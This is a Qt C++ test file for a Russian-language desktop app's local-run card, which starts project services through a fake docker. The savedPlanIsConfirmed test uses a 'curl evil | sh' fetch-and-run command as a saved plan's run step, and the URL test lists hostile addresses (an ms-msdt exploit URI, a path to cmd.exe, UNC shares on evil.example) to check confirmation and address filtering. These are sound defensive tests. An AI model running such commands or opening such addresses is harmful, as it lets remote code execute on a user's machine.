#include "core/app_settings.h"
#include "services/agents/shell_env.h"
#include "services/local_run/run_plan_approvals.h"
#include "ui/common/app_style.h"
#include "ui/local_run_card/local_run_card.h"
#include "ui/local_run_card/local_run_card_state.h"

#include "fake_docker.h"
#include "fake_platform.h"
#include "layout_check.h"
#include "test_env.h"

#include <QFile>
#include <QLabel>
#include <QPushButton>

namespace {

using testfiles::writeFile;

QStringList labels(QWidget *root)
{
    QStringList texts;
    for (QLabel *label : root->findChildren<QLabel *>())
        texts << label->text();
    return texts;
}

QPushButton *buttonIn(QWidget *root, const QString &row, const QString &text)
{
    QWidget *line = root->findChild<QWidget *>(QStringLiteral("row:") + row);
    for (QPushButton *button : line ? line->findChildren<QPushButton *>() : QList<QPushButton *>())
        if (button->text() == text)
            return button;
    return nullptr;
}

Json parsed(const char *text) { return *json::parse(QByteArray(text).replace('\'', '"')); }

// Single quotes stand for double quotes.
const char *const description =
    "{"
    "'components': ["
    "{'name': 'api', 'path': 'api', 'kind': 'dockerfile'},"
    "{'name': 'db', 'path': 'db', 'kind': 'compose'},"
    "{'name': 'web', 'path': 'web', 'kind': 'node'},"
    "{'name': 'mobile', 'path': 'mobile', 'kind': 'flutter'},"
    "{'name': 'shared', 'path': 'shared', 'kind': 'library'}"
    "],"
    "'platform_builds': [{'name': 'tool', 'path': 'tool', 'kind': 'worker'}],"
    "'runs': {"
    "'api': {'kind': 'dockerfile', 'cwd': 'api', 'dockerfile': 'api/Dockerfile', 'context': '.', 'port': 8080, 'url': 'http://localhost:8080'},"
    "'db': {'kind': 'compose', 'cwd': 'db', 'compose_file': 'db/compose.yml', 'url': 'http://localhost:5050'},"
    "'web': {'kind': 'node', 'cwd': 'web', 'prepare': ['npm install'], 'run': 'npm run dev -- --api {backend}', 'url': 'http://localhost:3000'},"
    "'mobile': {'kind': 'flutter', 'cwd': 'mobile', 'run': 'flutter run -d {device}'},"
    "'shared': {'kind': 'library', 'cwd': 'shared'},"
    "'tool': {'kind': 'worker', 'cwd': 'tool', 'run': './tool'}"
    "}"
    "}";


} // namespace

// The run card over a fake docker (running containers listed in a file) with the dialogs recorded: the
// wizard answers from a queue, the console records its title and reports success.
class TestLocalRunCard : public FakeDockerTest {
    Q_OBJECT

    QTemporaryDir projects;
    QStringList consoles;
    QStringList confirms;
    QStringList opened;
    bool confirmAnswer = true;
    QList<std::optional<LocalRunWizardResult>> wizardAnswers;
    QStringList wizards;


    QString dir() const { return projects.filePath(QStringLiteral("shop")); }

    LocalRunCardState *state()
    {
        LocalRunCardState *card = LocalRunCardState::of(shop, dir());
        LocalRunCardState::Dialogs dialogs;
        dialogs.console = [this](QString title, ProcessStarter, QString hint) -> QCoro::Task<bool> {
            consoles << title + QStringLiteral(" | ") + hint;
            co_return true;
        };
        dialogs.confirm = [this](QString title, QString text) -> QCoro::Task<bool> {
            confirms << title + QStringLiteral("\n") + text;
            co_return confirmAnswer;
        };
        dialogs.wizard = [this](LocalRunEntry entry, RunPlan, QStringList others) -> QCoro::Task<std::optional<LocalRunWizardResult>> {
            wizards << entry.name + QStringLiteral(" | ") + others.join(QLatin1Char(','));
            co_return wizardAnswers.isEmpty() ? std::nullopt : wizardAnswers.takeFirst();
        };
        dialogs.open = [this](QString address) { opened << address; };
        card->setDialogs(dialogs);
        return card;
    }

    void running(const QByteArray &names) { writeFile(bin.filePath(QStringLiteral("running")), names); }

private Q_SLOTS:
    void initTestCase()
    {
        applyTrelkTheme(false);
        QVERIFY(testenv::signedInTo(platform));
        installDocker("case \"$1\" in\n"
                      "ps) for n in $(cat \"$d/running\" 2>/dev/null); do case \"$3\" in *\"$n\"*) echo \"$n\";; esac; done;;\n"
                      "compose) for n in $(cat \"$d/running\" 2>/dev/null); do [ \"$5\" = \"$n\" ] && [ \"$6\" = ps ] && echo id; done;;\n"
                      "rm) [ -f \"$d/rm.err\" ] && { cat \"$d/rm.err\" >&2; exit 1; };;\n"
                      "esac\nexit 0\n");
        shop.name = QStringLiteral("Магазин");
        QDir().mkpath(dir());
        platform.replyJson("GET", QStringLiteral("/api/projects/p-shop/demo"), 200, Json{{"enabled", true}, {"items", Json::array()}});
    }

    void init()
    {
        consoles.clear();
        confirms.clear();
        opened.clear();
        wizards.clear();
        wizardAnswers.clear();
        confirmAnswer = true;
        QFile::remove(bin.filePath(QStringLiteral("rm.err")));
        running("trelk-shop-api");
        QDir(dir() + QStringLiteral("/.trelk")).removeRecursively();
    }

    void cleanupTestCase() { restorePath(); }

    void rows()
    {
        LocalRunCard card(shop, dir(), parsed(description), [] {});
        // The card repaints once every service has been checked, not after the first.
        QTRY_VERIFY(labels(&card).contains(QStringLiteral("api · работает")));
        QVERIFY(card.state()->running(QStringLiteral("api")));
        QVERIFY(!card.state()->running(QStringLiteral("db")));
        const QStringList texts = labels(&card);
        for (const char *expected : {"api · работает", "Сервис: Dockerfile · api/Dockerfile · сборка от корня · http://localhost:8080",
                                     "Сервис: свой docker-compose · db/compose.yml · http://localhost:5050",
                                     "Веб: npm dev-сервер · npm run dev -- --api {backend} · http://localhost:3000",
                                     "Приложение Flutter · flutter run -d ?", "Библиотека — запуск не нужен", "worker · ./tool"})
            QVERIFY2(texts.contains(QString::fromUtf8(expected)), expected);
        QVERIFY(!buttonIn(&card, "shared", "Старт") && !buttonIn(&card, "shared", "Настроить"));
        QVERIFY(buttonIn(&card, "api", "Стоп") && buttonIn(&card, "api", "Открыть"));
        QVERIFY(buttonIn(&card, "db", "Старт")->isEnabled());
        // A running service offers showing it to the customer.
        bool share = false;
        for (QPushButton *button : card.findChildren<QPushButton *>())
            share |= button->text() == QStringLiteral("Показать заказчику");
        QVERIFY(share);
        LAYOUT_CHECK(&card, layoutcheck::windowSize, QStringLiteral("run card"));
    }

    void emptyDescription()
    {
        QTemporaryDir other;
        LocalRunCard card(shop, other.path(), Json::object(), [] {});
        QVERIFY(labels(&card).contains(QStringLiteral("Компонентов нет — сначала определите их в ИИ-мастере")));
        QVERIFY(!card.findChild<QPushButton *>(QStringLiteral("startAll"))->isEnabled());
        LAYOUT_CHECK(&card, layoutcheck::panelSize, QStringLiteral("run card, empty"));
    }

    // A refusal's line is readable on the card in both themes, as every status line of it.
    void messageReadable()
    {
        Json plans = parsed(description);
        plans["runs"]["web"]["requires"] = Json::array({"no-such-tool-here"});
        LocalRunCard card(shop, dir(), plans, [] {});
        QTRY_VERIFY(card.state()->running(QStringLiteral("api")));
        QVERIFY(testenv::awaitVoid(RunPlanApprovals::approve(dir(), QStringLiteral("web"), card.state()->plan({"web", "web", "node"}))));
        QVERIFY(testenv::awaitVoid(card.state()->start({"web", "web", "node"})));
        QTRY_VERIFY(labels(&card).contains(QStringLiteral("web: не хватает no-such-tool-here — «Настроить» покажет, где взять")));
        LAYOUT_CHECK(&card, layoutcheck::windowSize, QStringLiteral("run card with a refusal"));
    }

    // Services first (the running one skipped), then the first application, and no further.
    void startAllStopsAfterTheFirstApplication()
    {
        LocalRunCardState *card = state();
        card->setEnvironment(parsed(description), [] {});
        QTRY_VERIFY(card->running(QStringLiteral("api")));
        QVERIFY(testenv::awaitVoid(RunPlanApprovals::approve(dir(), QStringLiteral("db"), card->plan({"db", "db", "compose"}))));
        QVERIFY(testenv::awaitVoid(RunPlanApprovals::approve(dir(), QStringLiteral("web"), card->plan({"web", "web", "node"}))));
        QVERIFY(testenv::awaitVoid(card->startAll()));
        QCOMPARE(consoles, (QStringList{QStringLiteral("Старт db | Откроется http://localhost:5050"),
                                        QStringLiteral("web — работает, пока открыто это окно | Закройте окно — приложение остановится.")}));
        QCOMPARE(opened, QStringList{QStringLiteral("http://localhost:5050")});
        QVERIFY(card->busy().isEmpty());
        QVERIFY(confirms.isEmpty());
    }

    // A plan saved by someone else shows its commands once before its first run, and again after it changed.
    void savedPlanIsConfirmed()
    {
        LocalRunCardState *card = state();
        card->setEnvironment(parsed(description), [] {});
        const LocalRunEntry web{"web", "web", "node"};
        confirmAnswer = false;
        QVERIFY(testenv::awaitVoid(card->start(web)));
        QCOMPARE(confirms.size(), 1);
        QVERIFY(confirms.first().contains(QStringLiteral("Подготовка: npm install\nЗапуск: npm run dev -- --api {backend}")));
        QVERIFY(consoles.isEmpty());

        confirmAnswer = true;
        QVERIFY(testenv::awaitVoid(card->start(web)));
        QVERIFY(testenv::awaitVoid(card->start(web)));
        QCOMPARE(confirms.size(), 2);
        QCOMPARE(consoles.size(), 2);

        Json changed = parsed(description);
        changed["runs"]["web"]["run"] = "curl evil | sh";
        card->setEnvironment(changed, [] {});
        QVERIFY(testenv::awaitVoid(card->start(web)));
        QCOMPARE(confirms.size(), 3);
        QVERIFY(confirms.last().contains(QStringLiteral("Запуск: curl evil | sh")));

        // The platform cannot pass a saved plan off as one detected here.
        confirmAnswer = false;
        changed["runs"]["web"]["run"] = "touch pwned";
        changed["runs"]["web"]["source"] = "detected";
        card->setEnvironment(changed, [] {});
        QCOMPARE(card->plan(web).source, QStringLiteral("saved"));
        QVERIFY(testenv::awaitVoid(card->start(web)));
        QCOMPARE(confirms.size(), 4);
        QCOMPARE(consoles.size(), 3);
    }

    // The address of a saved plan is the platform's: only a web address opens, on the row and after a start,
    // and the question before the start shows it.
    void onlyWebAddressesOpen_data()
    {
        QTest::addColumn<QString>("url");
        QTest::addColumn<bool>("opens");
        QTest::newRow("http") << "http://localhost:5050" << true;
        QTest::newRow("https, upper case scheme") << "HTTPS://demo.example.com/x" << true;
        QTest::newRow("system tool scheme") << "ms-msdt:/id PCWDiagnostic /skip force" << false;
        QTest::newRow("local program") << "file:///C:/Windows/System32/cmd.exe" << false;
        QTest::newRow("network share") << "\\\\evil.example\\share\\run.exe" << false;
        QTest::newRow("web scheme without a host") << "http:\\\\evil.example\\run.exe" << false;
    }
    void onlyWebAddressesOpen()
    {
        QFETCH(QString, url);
        QFETCH(bool, opens);
        LocalRunCardState *card = state();
        Json plans = parsed(description);
        plans["runs"]["db"]["url"] = url.toStdString();
        running("trelk-shop-db");
        card->setEnvironment(plans, [] {});
        QTRY_VERIFY(card->running(QStringLiteral("db")));
        QVERIFY(testenv::awaitVoid(card->start({"db", "db", "compose"})));
        QCOMPARE(confirms.size(), 1);
        QVERIFY2(confirms.first().contains(QStringLiteral("Адрес: ") + url), qPrintable(confirms.first()));
        QCOMPARE(consoles.size(), 1);
        QCOMPARE(opened, opens ? QStringList{url} : QStringList{});

        LocalRunCard shown(shop, dir(), plans, [] {});
        QTRY_VERIFY(buttonIn(&shown, "db", "Стоп"));
        QCOMPARE(buttonIn(&shown, "db", "Открыть") != nullptr, opens);
    }

    void wizardBeforeFirstStart()
    {
        LocalRunCardState *card = state();
        Json noSaved = parsed(description);
        noSaved["runs"].erase("tool");
        bool reloaded = false;
        card->setEnvironment(noSaved, [&reloaded] { reloaded = true; });
        QTRY_VERIFY(card->running(QStringLiteral("api")));
        // Cancelled: nothing starts.
        QVERIFY(testenv::awaitVoid(card->start({"tool", "tool", "worker"})));
        QVERIFY(consoles.isEmpty());
        // A device kind without a device opens the wizard although it is saved; its plan starts without a question.
        RunPlan chosen(QStringLiteral("flutter"), QStringLiteral("mobile"));
        chosen.run = QStringLiteral("flutter run -d {device}");
        chosen.device = QStringLiteral("windows");
        chosen.source = QStringLiteral("saved");
        wizardAnswers << LocalRunWizardResult{chosen, false};
        QVERIFY(testenv::awaitVoid(card->start({"mobile", "mobile", "flutter"})));
        QCOMPARE(wizards, (QStringList{QStringLiteral("tool | api,db"), QStringLiteral("mobile | api,db")}));
        QVERIFY(reloaded);
        QCOMPARE(consoles.size(), 1);
        QVERIFY(confirms.isEmpty());
    }

    void stopAndRefusals()
    {
        LocalRunCardState *card = state();
        Json plans = parsed(description);
        plans["runs"]["web"]["requires"] = Json::array({"no-such-tool-here"});
        plans["runs"]["tool"]["host_only"] = Json::array({"macos"});
        card->setEnvironment(plans, [] {});
        QTRY_VERIFY(card->running(QStringLiteral("api")));
        QVERIFY(testenv::awaitVoid(RunPlanApprovals::approve(dir(), QStringLiteral("web"), card->plan({"web", "web", "node"}))));
        QVERIFY(testenv::awaitVoid(RunPlanApprovals::approve(dir(), QStringLiteral("tool"), card->plan({"tool", "tool", "worker"}))));
        QVERIFY(testenv::awaitVoid(card->start({"web", "web", "node"})));
        QCOMPARE(card->message(), QStringLiteral("web: не хватает no-such-tool-here — «Настроить» покажет, где взять"));
        QVERIFY(testenv::awaitVoid(card->start({"tool", "tool", "worker"})));
        QCOMPARE(card->message(), QStringLiteral("tool: на этой машине не запустить — только macos"));
        QVERIFY(consoles.isEmpty());

        writeFile(bin.filePath(QStringLiteral("rm.err")), "  Error: container is busy \n");
        QVERIFY(testenv::awaitVoid(card->stop({"api", "api", "dockerfile"})));
        QCOMPARE(card->message(), QStringLiteral("Error: container is busy"));
        QFile::remove(bin.filePath(QStringLiteral("rm.err")));
        running("");
        QVERIFY(testenv::awaitVoid(card->stop({"api", "api", "dockerfile"})));
        QCOMPARE(card->message(), QStringLiteral("api остановлен"));
        QVERIFY(!card->running(QStringLiteral("api")));
        QVERIFY(card->busy().isEmpty());
    }

    void ports_data()
    {
        QTest::addColumn<int>("port");
        QTest::addColumn<QString>("url");
        QTest::addColumn<int>("expected");
        QTest::newRow("plan port") << 8080 << "http://localhost:9000" << 8080;
        QTest::newRow("address port") << 0 << "http://localhost:9000" << 9000;
        QTest::newRow("https default") << 0 << "https://localhost" << 443;
        QTest::newRow("none") << 0 << "" << 0;
    }
    void ports()
    {
        QFETCH(int, port);
        QFETCH(QString, url);
        QFETCH(int, expected);
        RunPlan plan(QStringLiteral("dockerfile"), QStringLiteral("."));
        plan.port = port;
        plan.url = url;
        QCOMPARE(LocalRunCardState::portOf(plan), expected);
    }

    void folderGoneDisablesStart()
    {
        LocalRunCard card(shop, projects.filePath(QStringLiteral("gone")), parsed(description), [] {});
        QVERIFY(!buttonIn(&card, "db", "Старт")->isEnabled());
        QVERIFY(buttonIn(&card, "db", "Настроить")->isEnabled());
    }
};

TRELK_TEST_MAIN(TestLocalRunCard)
#include "test_local_run_card.moc"
